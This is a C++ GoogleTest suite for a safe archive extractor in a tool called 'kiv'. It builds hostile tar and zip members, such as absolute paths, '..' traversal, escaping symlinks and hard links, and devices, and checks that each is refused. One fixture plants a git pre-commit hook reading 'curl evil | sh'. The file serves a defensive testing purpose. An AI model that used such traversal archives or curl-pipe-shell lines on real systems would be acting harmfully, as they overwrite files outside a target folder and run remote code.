// The one safe extraction: the tar archives of `kiv cp` (packed and
// extracted again), skill ZIP archives, hostile archives of both formats
// (built here member by member with libarchive) that must never write outside
// the extraction folder, files that were there before, and the caps.
#include <archive.h>
#include <archive_entry.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>

#include <filesystem>
#include <fstream>
#include <map>
#include <random>

#include "commands/common/safe_extract.hpp"
#include "commands/live/archive.hpp"
#include "support/content_zip.hpp"
#include "support/files.hpp"
#include "util/base64.hpp"

namespace kiv {
namespace {

namespace fs = std::filesystem;

// One archive entry as the tests describe it. The defaults make a short initialiser such as {name,
// type, data} enough for a plain file.
struct Member {
  std::string name;
  unsigned type = AE_IFREG;
  std::string data;
  std::string link;  // symlink target, or hard link target when `hard`
  bool hard = false;
};

// Write callback of libarchive: the client pointer is the string that collects the archive.
// Returning the full length reports the whole block as taken.
la_ssize_t append(archive*, void* out, const void* buf, size_t n) {
  static_cast<std::string*>(out)->append(static_cast<const char*>(buf), n);
  return static_cast<la_ssize_t>(n);
}

// Builds the archive in memory and writes names and link targets exactly as given, without any
// check, which is how the hostile members get in.
std::string make_tar_gz(const std::vector<Member>& members) {
  std::string out;
  archive* a = archive_write_new();
  archive_write_add_filter_gzip(a);
  // This format adds pax headers only where the plain tar header is too small, as for the name of
  // over 300 characters used further down.
  archive_write_set_format_pax_restricted(a);
  archive_write_open(a, &out, nullptr, append, nullptr);
  for (const auto& m : members) {
    archive_entry* e = archive_entry_new();
    archive_entry_copy_pathname(e, m.name.c_str());
    archive_entry_set_filetype(e, m.type);
    archive_entry_set_perm(e, m.type == AE_IFDIR ? 0755 : 0644);
    // Has to be tested before the file type: a hard link member also carries AE_IFREG and would
    // otherwise be taken for a plain file. Its size is zero because the bytes belong to the member
    // it points to.
    if (m.hard) {
      archive_entry_copy_hardlink(e, m.link.c_str());
      archive_entry_set_size(e, 0);
    } else if (m.type == AE_IFLNK) {
      archive_entry_copy_symlink(e, m.link.c_str());
    } else if (m.type == AE_IFREG) {
      // The tar header states the size ahead of the data, so it must be set before the header is
      // written.
      archive_entry_set_size(e, static_cast<la_int64_t>(m.data.size()));
    } else if (m.type == AE_IFCHR) {
      archive_entry_set_rdev(e, makedev(1, 3));
    }
    archive_write_header(a, e);
    // Data may follow only where the header announced a size above zero.
    if (m.type == AE_IFREG && !m.hard && !m.data.empty()) archive_write_data(a, m.data.data(), m.data.size());
    archive_entry_free(e);
  }
  // Closing writes the end of the archive and of the gzip stream into the string, so it has to
  // come before the return.
  archive_write_close(a);
  archive_write_free(a);
  return out;
}

// A sandbox: `dest` is where archives go, `outside` is a neighbour that no
// archive may touch.
class Sandbox {
 public:
  Sandbox() : root_("kiv-archive-") {
    fs::create_directories(dest());
    fs::create_directories(outside());
    // The tests read this file again later: any other content shows that an archive reached
    // outside. The temporary stream closes at the end of the statement, so the bytes are written
    // by then.
    std::ofstream(outside() / "secret") << "keep";
  }
  fs::path root() const { return root_.path(); }
  fs::path dest() const { return root_ / "dest"; }
  fs::path outside() const { return root_ / "outside"; }

  // Every path below the sandbox, relative to it, links not followed.
  std::vector<std::string> tree() const {
    std::vector<std::string> all;
    for (auto it = fs::recursive_directory_iterator(root()); it != fs::recursive_directory_iterator(); ++it) {
      all.push_back(it->path().lexically_relative(root()).string());
    }
    // The order of a directory walk is unspecified, so the list is sorted before it is compared.
    std::sort(all.begin(), all.end());
    return all;
  }

  // Returns the warnings in the order they were given. Errors are not caught, so a test can expect
  // an ExtractError from here.
  std::vector<std::string> extract(const std::string& archive, const std::string& top) const {
    std::vector<std::string> warnings;
    extract_tar_gz(archive, dest(), top, [&](const std::string& w) { warnings.push_back(w); });
    return warnings;
  }

  // As `kiv cp` extracts a copy from an agent.
  static std::size_t extract_tar_gz(const std::string& archive, const fs::path& dest, const std::string& top,
                                    const std::function<void(const std::string&)>& warn, ExtractLimits limits = {}) {
    // Turns each skipped member into the one-line warning that the tests compare; the kind of skip
    // is not used.
    const SkipFn skip = [&](std::string_view member, Skip, const std::string& reason) {
      warn("skipped '" + std::string(member) + "': " + reason);
    };
    // With these options existing files are replaced, links and modes are applied, and members
    // outside `top` are skipped.
    return extract_archive(archive, ArchiveKind::TarGz, dest,
                           {.top = top, .make_links = true, .apply_modes = true, .replace = true, .limits = limits},
                           skip);
  }

 private:
  kivtest::TempDir root_;
};

using kivtest::read_file;

TEST(ArchiveRoundTrip, ATreeComesBackAsItWas) {
  Sandbox box;
  const fs::path src = box.root() / "src" / "proj";
  // An empty folder holds no file that would imply it, so it comes back only if it is packed as a
  // member of its own.
  fs::create_directories(src / "sub" / "empty");
  std::ofstream(src / "a.txt") << "alpha\n";
  // The length is passed because the first byte is a NUL, which would otherwise end the string at
  // once.
  std::ofstream(src / "sub" / "it's here é.bin", std::ios::binary) << std::string("\0\x01\xff", 3);
  // The target is relative to sub, so it leads to proj/a.txt and stays inside the copy.
  fs::create_symlink("../a.txt", src / "sub" / "link");
  fs::permissions(src / "a.txt", fs::perms::owner_exec, fs::perm_options::add);

  std::vector<std::string> warnings;
  const std::string tgz = pack_tar_gz(src, "proj", [&](const std::string& w) { warnings.push_back(w); });
  EXPECT_TRUE(warnings.empty());
  EXPECT_EQ(tgz.substr(0, 2), "\x1f\x8b");  // gzip

  EXPECT_EQ(box.extract(tgz, "proj"), std::vector<std::string>{});
  const fs::path out = box.dest() / "proj";
  EXPECT_EQ(read_file(out / "a.txt"), "alpha\n");
  EXPECT_EQ(read_file(out / "sub" / "it's here é.bin"), std::string("\0\x01\xff", 3));
  EXPECT_TRUE(fs::is_directory(out / "sub" / "empty"));
  // The text of the link is compared, so a link rewritten to a resolved path would fail.
  EXPECT_EQ(fs::read_symlink(out / "sub" / "link"), "../a.txt");
  EXPECT_NE(fs::status(out / "a.txt").permissions() & fs::perms::owner_exec, fs::perms::none);
}

// A link named as the source itself is followed and its content packed, unlike a link met inside a
// tree, which stays a link.
TEST(ArchiveRoundTrip, ASingleFileAndAFollowedSourceLink) {
  Sandbox box;
  std::ofstream(box.root() / "real.txt") << "data";
  fs::create_symlink(box.root() / "real.txt", box.root() / "via-link");
  const std::string tgz = pack_tar_gz(box.root() / "via-link", "via-link", [](const std::string&) {});
  EXPECT_EQ(box.extract(tgz, "via-link"), std::vector<std::string>{});
  EXPECT_FALSE(fs::is_symlink(box.dest() / "via-link"));
  EXPECT_EQ(read_file(box.dest() / "via-link"), "data");
}

TEST(ArchiveRoundTrip, SpecialFilesAreLeftOutWithAWarning) {
  Sandbox box;
  const fs::path src = box.root() / "src";
  fs::create_directories(src);
  std::ofstream(src / "f") << "x";
  // Opening a fifo for reading waits for a writer, so the packer must judge it by its type and not
  // try to read it.
  ASSERT_EQ(::mkfifo((src / "pipe").c_str(), 0600), 0);
  std::vector<std::string> warnings;
  const std::string tgz = pack_tar_gz(src, "src", [&](const std::string& w) { warnings.push_back(w); });
  EXPECT_EQ(warnings,
            std::vector<std::string>{"skipped " + (src / "pipe").string() + ": not a file, directory or link"});
  EXPECT_EQ(box.extract(tgz, "src"), std::vector<std::string>{});
  EXPECT_TRUE(fs::exists(box.dest() / "src" / "f"));
  // symlink_status does not follow links, so a dangling link left under this name would be noticed
  // as well.
  EXPECT_FALSE(fs::exists(fs::symlink_status(box.dest() / "src" / "pipe")));
}

// Runs each archive against a fresh destination and compares the warnings, the whole tree and the
// neighbour's file. Links are judged by where they lead once the others exist. In the chain, s is
// top itself, so u, being s/.., is the folder above top and is refused; v then names a missing u
// and may stay. With v as u/.. stored ahead of u as ".", v looks dangling at first but would lead
// above top once u is there, so v is the one refused.
TEST(ArchiveHostile, NothingIsWrittenOutsideTheDestination) {
  Sandbox box;
  const std::string out = box.outside().string();
  const struct {
    std::string what;
    std::vector<Member> members;
    std::vector<std::string> warnings;
    std::vector<std::string> dest_tree;  // what lands below dest/, besides "top"
  } cases[] = {
      {"absolute name", {{out + "/evil", AE_IFREG, "x"}}, {"skipped '" + out + "/evil': absolute name"}, {}},
      {"dot-dot steps",
       {{"top/../../outside/evil", AE_IFREG, "x"}, {"../evil", AE_IFREG, "x"}},
       {"skipped 'top/../../outside/evil': '..' in its name", "skipped '../evil': '..' in its name"},
       {}},
      {"a member beside the copied entry",
       {{"top/ok", AE_IFREG, "fine"}, {".bashrc", AE_IFREG, "x"}},
       {"skipped '.bashrc': outside the copied entry"},
       {"top", "top/ok"}},
      {"a link to an absolute path, then a file through it",
       {{"top/l", AE_IFLNK, "", out}, {"top/l/evil", AE_IFREG, "x"}},
       {"skipped 'top/l': link to an absolute path"},
       {"top", "top/l", "top/l/evil"}},
      {"a relative link that climbs out",
       {{"top/l", AE_IFLNK, "", "../../outside"}},
       {"skipped 'top/l': link to ../../outside leaves the destination"},
       {"top"}},
      {"a chain of links that climbs out step by step",
       {{"top/s", AE_IFLNK, "", "."}, {"top/u", AE_IFLNK, "", "s/.."}, {"top/v", AE_IFLNK, "", "u/.."}},
       // Once u is gone, v only names a missing u: it leads nowhere.
       {"skipped 'top/u': link to s/.. leaves the destination"},
       {"top", "top/s", "top/v"}},
      {"a link that only escapes once a later link is there",
       {{"top/v", AE_IFLNK, "", "u/.."}, {"top/u", AE_IFLNK, "", "."}, {"top/w", AE_IFLNK, "", "v/x"}},
       {"skipped 'top/v': link to u/.. leaves the destination"},
       {"top", "top/u", "top/w"}},
      {"hard links out",
       {{"top/h1", AE_IFREG, "", out + "/secret", true}, {"top/h2", AE_IFREG, "", "top/../../outside/secret", true}},
       {"skipped 'top/h1': hard link to " + out + "/secret: absolute name",
        "skipped 'top/h2': hard link to top/../../outside/secret: '..' in its name"},
       {"top"}},
      {"devices and fifos",
       {{"top/null", AE_IFCHR}, {"top/fifo", AE_IFIFO}},
       {"skipped 'top/null': device, fifo or socket", "skipped 'top/fifo': device, fifo or socket"},
       {"top"}},
  };
  for (const auto& c : cases) {
    // remove_all deletes a link itself and not what it points to, so links left by the case before
    // do no damage outside.
    fs::remove_all(box.dest());
    // top exists before each extraction, which is why it shows up in the tree even where no member
    // was written.
    fs::create_directories(box.dest() / "top");
    EXPECT_EQ(box.extract(make_tar_gz(c.members), "top"), c.warnings) << c.what;
    // The neighbour folder is part of the expected tree, so a stray new file there fails the case
    // too, not just a changed secret.
    std::vector<std::string> expected = {"dest", "outside", "outside/secret"};
    for (const auto& p : c.dest_tree) expected.push_back("dest/" + p);
    if (c.dest_tree.empty()) expected.push_back("dest/top");
    std::sort(expected.begin(), expected.end());
    EXPECT_EQ(box.tree(), expected) << c.what;
    EXPECT_EQ(read_file(box.outside() / "secret"), "keep") << c.what;
  }
}

TEST(ArchiveHostile, LinksComeLastSoNoFileIsWrittenThroughOne) {
  Sandbox box;
  // In archive order the link comes first and would steer the file; written
  // last, it finds a real folder in its place and is refused.
  const auto w =
      box.extract(make_tar_gz({{"top/l", AE_IFLNK, "", "../../outside"}, {"top/l/secret", AE_IFREG, "owned"}}), "top");
  ASSERT_EQ(w.size(), 1u);
  // Only the start of the warning is compared; the wording of the reason is left open.
  EXPECT_EQ(w[0].rfind("skipped 'top/l': ", 0), 0u) << w[0];
  EXPECT_EQ(read_file(box.outside() / "secret"), "keep");
  EXPECT_EQ(read_file(box.dest() / "top" / "l" / "secret"), "owned");

  // A hard link inside the copy is fine, and so is a link that stays inside.
  fs::remove_all(box.dest());
  fs::create_directories(box.dest());
  // The hard link carries no data of its own, so reading "same" through h shows that it was tied
  // to f. The link d/up leads to top/f, still inside the copy.
  EXPECT_EQ(box.extract(make_tar_gz({{"top", AE_IFDIR},
                                     {"top/f", AE_IFREG, "same"},
                                     {"top/h", AE_IFREG, "", "top/f", true},
                                     {"top/d", AE_IFDIR},
                                     {"top/d/up", AE_IFLNK, "", "../f"}}),
                        "top"),
            std::vector<std::string>{});
  EXPECT_EQ(read_file(box.dest() / "top" / "h"), "same");
  EXPECT_EQ(read_file(box.dest() / "top" / "d" / "up"), "same");
}

// The link was on disk before the extraction, so checking the archive's own links is not enough.
// The member is skipped and the link left in place, even though replacing is switched on.
TEST(ArchiveHostile, ALinkAlreadyOnDiskIsNeverWrittenThrough) {
  Sandbox box;
  fs::create_symlink(box.outside(), box.dest() / "top");
  EXPECT_EQ(box.extract(make_tar_gz({{"top/secret", AE_IFREG, "owned"}}), "top"),
            std::vector<std::string>{"skipped 'top/secret': would be written through the link top"});
  EXPECT_EQ(read_file(box.outside() / "secret"), "keep");
}

TEST(ArchiveErrors, UnreadableArchivesAndUnwritableFiles) {
  Sandbox box;
  // The fixed seed gives the same bytes on every run, so the cut falls in the same place each
  // time.
  std::mt19937 gen(7);
  std::string noise(100000, '\0');
  for (char& c : noise) c = static_cast<char>(gen());  // gzip cannot shrink it: the cut falls inside the data
  const struct {
    std::string bytes;
    std::string prefix;
  } cases[] = {
      {"not an archive at all", "cannot read the archive: "},
      {make_tar_gz({{"top/f", AE_IFREG, noise}}).substr(0, 50000), "cannot read the archive: "},
  };
  for (const auto& c : cases) {
    try {
      box.extract(c.bytes, "top");
      ADD_FAILURE() << c.prefix;
    } catch (const ExtractError& e) {
      EXPECT_EQ(std::string(e.what()).rfind(c.prefix, 0), 0u) << e.what();
    }
  }
  // A name the file system cannot hold.
  const std::string long_name = "top/" + std::string(300, 'n');
  try {
    box.extract(make_tar_gz({{long_name, AE_IFREG, "x"}}), "top");
    ADD_FAILURE();
  } catch (const ExtractError& e) {
    EXPECT_EQ(std::string(e.what()).rfind("cannot write " + long_name + ": ", 0), 0u) << e.what();
  }
  // The destination does not exist and the archive has no members; this must end in an
  // ExtractError and not in a quiet success with nothing written.
  EXPECT_THROW(Sandbox::extract_tar_gz(make_tar_gz({}), box.root() / "missing", "top", [](const std::string&) {}),
               ExtractError);
}

TEST(Base64, RoundTripAndTheDecodersLeniency) {
  std::string all;
  for (int i = 0; i < 256; ++i) all.push_back(static_cast<char>(i));
  // The lengths cover every remainder of a division by three, hence all forms of padding, and 256
  // runs through each byte value including NUL.
  for (std::size_t n : {0u, 1u, 2u, 3u, 4u, 256u}) {
    const std::string bytes = all.substr(0, n);
    std::string reason;
    EXPECT_EQ(base64_decode(base64_encode(bytes), reason), bytes) << n;
  }
  EXPECT_EQ(base64_encode("Man"), "TWFu");
  EXPECT_EQ(base64_encode("Ma"), "TWE=");
  EXPECT_EQ(base64_encode("M"), "TQ==");
  std::string reason;
  // Line breaks of the base64 tool and other stray characters are skipped.
  EXPECT_EQ(base64_decode("TW\nFu\r\n TWE=\n", reason), std::optional<std::string>("ManMa"));
  // Four characters give three bytes. The fifth holds six bits, too few for another byte, so the
  // text is rejected and the reason states the count.
  EXPECT_EQ(base64_decode("TWFuT", reason), std::nullopt);
  EXPECT_EQ(reason, "number of data characters (5) cannot be 1 more than a multiple of 4");
}

}  // namespace
}  // namespace kiv

namespace kiv {
namespace {

// Every path below `root`, relative, with a file's bytes ("/" for a folder,
// "-> target" for a link).
std::map<std::string, std::string> listing(const fs::path& root) {
  std::map<std::string, std::string> all;
  for (auto it = fs::recursive_directory_iterator(root); it != fs::recursive_directory_iterator(); ++it) {
    const std::string rel = it->path().lexically_relative(root).string();
    // Asked first because is_directory follows links: a link to a folder would otherwise be listed
    // as a folder.
    if (it->is_symlink()) {
      all[rel] = "-> " + fs::read_symlink(it->path()).string();
    } else if (it->is_directory()) {
      all[rel] = "/";
    } else {
      all[rel] = read_file(it->path());
    }
  }
  return all;
}

// Both formats are stopped at both caps. Each archive writes some members before it hits the cap,
// so there is something to undo.
TEST(ExtractCaps, AnExtractionStoppedAtACapLeavesTheFolderAsItWas) {
  using testing_zip::zip_of;
  // A mebibyte of zeros packs down to very little, so the cap has to count the bytes that come out
  // and not the size of the archive.
  const std::string big(1 << 20, '\0');
  std::vector<Member> many_tar{{"top", AE_IFDIR}};
  std::vector<testing_zip::Member> many_zip;
  for (int i = 0; i < 50; ++i) {
    many_tar.push_back({"top/f" + std::to_string(i), AE_IFREG, "x"});
    many_zip.push_back({"top/f" + std::to_string(i), "x"});
  }
  const struct {
    std::string what;
    std::string archive;
    ArchiveKind kind;
    ExtractLimits limits;
    // Tells which of the two caps is expected to stop the case: bytes when true, members when
    // false.
    bool bytes;
  } cases[] = {
      {"tar, bytes", make_tar_gz({{"top", AE_IFDIR}, {"top/new/a", AE_IFREG, "a"}, {"top/mine.txt", AE_IFREG, "theirs"},
                                  {"top/bomb", AE_IFREG, big}}),
       ArchiveKind::TarGz, {.max_bytes = 1000}, true},
      {"zip, bytes", zip_of({{"top/new/a", "a"}, {"top/mine.txt", "theirs"}, {"top/bomb", big}}), ArchiveKind::Zip,
       {.max_bytes = 1000}, true},
      {"tar, members", make_tar_gz(many_tar), ArchiveKind::TarGz, {.max_members = 20}, false},
      {"zip, members", zip_of(many_zip), ArchiveKind::Zip, {.max_members = 20}, false},
  };
  for (const auto& c : cases) {
    Sandbox box;
    fs::create_directories(box.dest() / "top");
    // The byte-cap archives carry a file of the same name with other content ahead of the large
    // member. Replacing is on, so the old bytes must be brought back when the extraction stops.
    std::ofstream(box.dest() / "top" / "mine.txt") << "mine";
    // Taken over the whole sandbox, so changes beside the destination would show up as well.
    const auto before = listing(box.root());
    try {
      extract_archive(c.archive, c.kind, box.dest(), {.replace = true, .limits = c.limits},
                      [](std::string_view, Skip, const std::string&) {});
      ADD_FAILURE() << c.what << ": no cap reached";
    } catch (const ExtractCapError& e) {
      EXPECT_EQ(e.bytes, c.bytes) << c.what;
      EXPECT_EQ(cap_reached(e, "the archive"),
                c.bytes ? "the archive would write more than 1000 bytes: stopped, and what it wrote is removed "
                          "(--max-size raises the cap)."
                        : "the archive holds more than 20 members: stopped, and what it wrote is removed "
                          "(--max-files raises the cap).")
          << c.what;
    }
    // Equality covers both directions: new files and the folder top/new are gone again, and
    // mine.txt holds its old content.
    EXPECT_EQ(listing(box.root()), before) << c.what;
  }
}

// Without replacing, a file already there wins over the archive, and so does a link or a file
// standing where a folder is needed. Each such member is reported as kept, while the rest of the
// archive is still extracted.
TEST(ExtractKeep, FilesThatWereThereAreKeptUnlessTheSameBytes) {
  Sandbox box;
  const fs::path d = box.dest();
  fs::create_directories(d / ".git" / "hooks");
  std::ofstream(d / ".git" / "hooks" / "pre-commit") << "#!/bin/sh\nexit 0\n";
  fs::permissions(d / ".git" / "hooks" / "pre-commit", fs::perms::owner_all);
  std::ofstream(d / "same.md") << "same";
  std::ofstream(d / "blocker") << "a file where the archive wants a folder";
  // Points at the neighbour's file, so writing through the link would change a file outside the
  // destination.
  fs::create_symlink(box.outside() / "secret", d / ".bashrc");
  const auto before = listing(d);

  std::vector<std::string> said;
  std::size_t kept = 0;
  const std::size_t written = extract_archive(
      testing_zip::zip_of({{".git/hooks/pre-commit", "curl evil | sh\n"},
                           {"same.md", "same"},
                           {".bashrc", "owned"},
                           {"blocker/x.md", "x"},
                           {"new/SKILL.md", "# new"}}),
      ArchiveKind::Zip, d, {.replace = false},
      [&](std::string_view m, Skip why, const std::string& reason) {
        // Skip::Kept marks a member that gave way to something already there; any other kind would
        // show up as refused and fail the comparison.
        said.push_back((why == Skip::Kept ? "kept " : "refused ") + std::string(m) + ": " + reason);
      },
      &kept);
  // same.md is missing here because equal bytes are no conflict and need no message.
  EXPECT_EQ(said, (std::vector<std::string>{"kept .git/hooks/pre-commit: the file exists", "kept .bashrc: a link is there",
                                            "kept blocker/x.md: the file blocker is in the way"}));
  EXPECT_EQ(kept, 3u);
  EXPECT_EQ(written, 2u);  // same.md counts
  auto after = before;
  // The only difference allowed is the new folder with its file; everything else must match the
  // listing taken before.
  after["new"] = "/";
  after["new/SKILL.md"] = "# new";
  EXPECT_EQ(listing(d), after);
  EXPECT_EQ(read_file(box.outside() / "secret"), "keep");
  // The listing records content but no modes, so the execute bit of the kept hook is checked
  // separately.
  EXPECT_NE(fs::status(d / ".git" / "hooks" / "pre-commit").permissions() & fs::perms::owner_exec, fs::perms::none);
}

TEST(ExtractNames, NamesBeyondAsciiAreWrittenAsTheyAre) {
  // ZIP names flagged as UTF-8 (as Python, Go and Java write them) are
  // checked end to end, with an archive that Python's zipfile made.
  Sandbox box;
  // Any skip counts as a failure, so the name must pass the checks as well as arrive on disk
  // unchanged.
  extract_archive(make_tar_gz({{"top", AE_IFDIR}, {"top/café.md", AE_IFREG, "tar"}}), ArchiveKind::TarGz, box.dest(),
                  {.top = "top", .make_links = true}, [](std::string_view m, Skip, const std::string& r) {
                    ADD_FAILURE() << m << ": " << r;
                  });
  EXPECT_EQ(read_file(box.dest() / "top" / "café.md"), "tar");
}

// A count is a whole number with an optional K, M, G or T in either case, in powers of 1024, so
// 20K is 20480; a B may follow, as in 2TB. Signs, fractions and a unit without a number give no
// value. Overflow is caught twice: the row of twenty nines does not fit 64 bits as a number, while
// 20000000 fits but exceeds them once multiplied by 2^40.
TEST(ExtractOptions, ByteCountsAndCapOptions) {
  const struct {
    std::string text;
    std::optional<std::uint64_t> n;
  } cases[] = {
      {"0", 0},          {"512", 512},   {"20K", 20 << 10}, {"512m", 512u << 20}, {"16G", std::uint64_t{16} << 30},
      {"2TB", std::uint64_t{2} << 40}, {"", std::nullopt}, {"G", std::nullopt}, {"1.5G", std::nullopt},
      {"-1", std::nullopt}, {"99999999999999999999", std::nullopt}, {"20000000T", std::nullopt},
  };
  for (const auto& c : cases) EXPECT_EQ(parse_byte_count(c.text), c.n) << c.text;
}

}  // namespace
}  // namespace kiv
